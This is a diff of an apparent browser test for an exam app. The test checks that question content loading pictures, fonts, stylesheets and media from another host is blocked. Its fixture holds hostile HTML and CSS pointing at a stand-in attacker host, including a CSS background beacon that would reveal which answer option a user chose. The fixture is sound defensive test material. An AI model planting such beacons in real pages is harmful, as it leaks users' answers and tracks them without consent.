@@ -308,10 +308,11 @@ test("exercise: a question's pictures, media and styles naming another host ask 
   const home = `${new URL(page.url()).origin}/content/cdn/ExamPaper/example_ai_paper.png`;
   const evil = (what: string) => `https://evil.example/${what}`;
   const stem =
+    '<div class="stem">看图回答（　）</div>' +
     `<style>[data-option="B"].chosen { background: url(${evil('chose-B')}) } ` +
     `.stem { background-image: image-set("${evil('stem-set')}" 1x) } ` +
     `@font-face { font-family: evil; src: url(${evil('font.woff')}) } @import url(${evil('sheet.css')});</style>` +
-    `<div class="stem">看图回答（　）<img id="home" src="${home}" width="105" height="60">` +
+    `<div><img id="home" src="${home}" width="105" height="60">` +
     `<img src="${evil('picture.png')}" srcset="${evil('picture-2x.png')} 2x" width="20" height="20">` +
     `<picture><source srcset="${evil('picture.webp')}"><img id="inpicture" src="${home}" width="105" height="60"></picture>` +
     `<video poster="${evil('poster.png')}" width="40" height="20"><source src="${evil('video.mp4')}"></video>` +
